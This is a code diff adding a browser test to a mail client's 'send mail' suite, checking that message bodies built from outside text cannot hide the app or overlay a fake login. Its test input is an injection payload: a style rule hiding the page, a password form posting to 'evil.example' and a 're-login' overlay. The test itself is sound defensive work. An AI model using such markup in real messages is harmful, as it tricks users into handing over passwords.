@@ -78,6 +78,35 @@ describe('send mail', () => {
     await context.close();
   });
 
+  it('a message built from outside text can neither restyle the client nor lay a form over it', async () => {
+    const context = await phoneContext(env.browser());
+    const page = await context.newPage();
+    await openClient(page, env.backEnd().url);
+    await signOn(page, DEMO);
+    await waitForScreen(page, 'start');
+    const detail = await openMemo(page);
+    await detail.getByRole('button', { name: 'E-Mail', exact: true }).click();
+    const mail = await mailScreen(page);
+    await page.evaluate(() => {
+      const w = window as unknown as { APP: { sendmail: { model: { currentitem: { Body: string } } } } };
+      w.APP.sendmail.model.currentitem.Body =
+        '<style>body{display:none}</style><b>Befund</b>' +
+        '<form action="https://evil.example/"><input name="pass" placeholder="Passwort"><button>OK</button></form>' +
+        '<div id="overlay" style="position:fixed;inset:0;background:red">Bitte neu anmelden</div>';
+    });
+    const view = mail.locator('#sendmail-body-view');
+    await expect.poll(() => view.locator('b').innerText(), POLL).toBe('Befund');
+    expect(await view.locator('style, form, input, button').count()).toBe(0);
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
+    // a fixed position inside the message stays inside its box
+    const box = (await view.boundingBox())!;
+    const overlay = (await view.locator('#overlay').boundingBox())!;
+    expect(overlay.y).toBeGreaterThanOrEqual(box.y - 1);
+    expect(overlay.y + overlay.height).toBeLessThanOrEqual(box.y + box.height + 1);
+    await screenshot(page, 'sendmail-outside-markup');
+    await context.close();
+  });
+
   it('a mail to an invalid address shows the German message and keeps the typed mail', async () => {
     const context = await phoneContext(env.browser());
     const page = await context.newPage();
